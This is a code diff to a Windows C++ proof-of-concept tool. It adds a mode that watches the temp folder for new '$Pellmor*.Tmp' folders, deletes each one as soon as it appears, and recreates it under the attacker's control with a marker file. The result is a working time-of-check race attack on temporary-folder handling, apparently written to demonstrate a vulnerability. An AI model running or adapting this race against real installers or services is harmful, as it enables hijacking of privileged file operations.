@@ -14,6 +14,13 @@
 // Usage: swapper.exe --once FILE PAYLOAD REPORT
 //   The same three ways, once each in turn until one works, against FILE: shows
 //   that the attack works on a file nobody holds.
+// Usage: swapper.exe --folder TEMPDIR STOPFILE REPORT
+//   The folder substitution: until STOPFILE exists, watches TEMPDIR as fast as it
+//   can for a new folder $Pellmor*.Tmp and, the moment one appears, deletes it (a
+//   fresh folder is empty, and the user may delete an empty folder of the temp
+//   folder whatever its DACL), makes its own of that name and puts its marker
+//   racer.txt in it. REPORT gets "seen N replaced R". --folder-once FOLDER REPORT
+//   does the same once to FOLDER, which nobody holds: shows that it works.
 #include <windows.h>
 
 #include <cstdio>
@@ -85,10 +92,63 @@ bool LoadPayload(const char* path) {
   return true;
 }
 
+// Deletes the folder and makes its own of that name with its marker in it.
+bool Substitute(const char* folder) {
+  if (!RemoveDirectoryA(folder) || !CreateDirectoryA(folder, nullptr)) return false;
+  char marker[MAX_PATH + 16];
+  std::snprintf(marker, sizeof marker, "%s\\racer.txt", folder);
+  std::snprintf(g_payload, sizeof g_payload, "the racer's own");
+  g_payload_size = static_cast<DWORD>(std::strlen(g_payload));
+  return WriteNew(marker, CREATE_NEW);
+}
+
+void ReportFolders(const char* path, long seen, long replaced) {
+  FILE* out = std::fopen(path, "wb");
+  if (!out) return;
+  std::fprintf(out, "seen %ld replaced %ld\n", seen, replaced);
+  std::fclose(out);
+}
+
+// Every folder $Pellmor*.Tmp of `temp` that has no marker is new: each is
+// attacked once.
+int RaceForFolders(const char* temp, const char* stop, const char* report) {
+  char pattern[MAX_PATH];
+  std::snprintf(pattern, sizeof pattern, "%s\\$Pellmor*.Tmp", temp);
+  long seen = 0, replaced = 0;
+  static char done[64][MAX_PATH];
+  int done_count = 0;
+  while (!Exists(stop)) {
+    WIN32_FIND_DATAA found;
+    HANDLE search = FindFirstFileA(pattern, &found);
+    if (search == INVALID_HANDLE_VALUE) {
+      Sleep(0);
+      continue;
+    }
+    do {
+      char folder[MAX_PATH];
+      std::snprintf(folder, sizeof folder, "%s\\%s", temp, found.cFileName);
+      bool old = false;
+      for (int i = 0; i < done_count && !old; ++i) old = !std::strcmp(done[i], folder);
+      if (old) continue;
+      ++seen;
+      if (Substitute(folder)) ++replaced;
+      if (done_count < 64) std::snprintf(done[done_count++], MAX_PATH, "%s", folder);
+    } while (FindNextFileA(search, &found));
+    FindClose(search);
+  }
+  ReportFolders(report, seen, replaced);
+  return 0;
+}
+
 }  // namespace
 
 int main(int argc, char** argv) {
   Tally tally{};
+  if (argc == 5 && !std::strcmp(argv[1], "--folder")) return RaceForFolders(argv[2], argv[3], argv[4]);
+  if (argc == 4 && !std::strcmp(argv[1], "--folder-once")) {
+    ReportFolders(argv[3], 1, Substitute(argv[2]) ? 1 : 0);
+    return 0;
+  }
   if (argc == 5 && !std::strcmp(argv[1], "--once")) {
     if (!LoadPayload(argv[3])) return 2;
     Attack(argv[2], &tally);
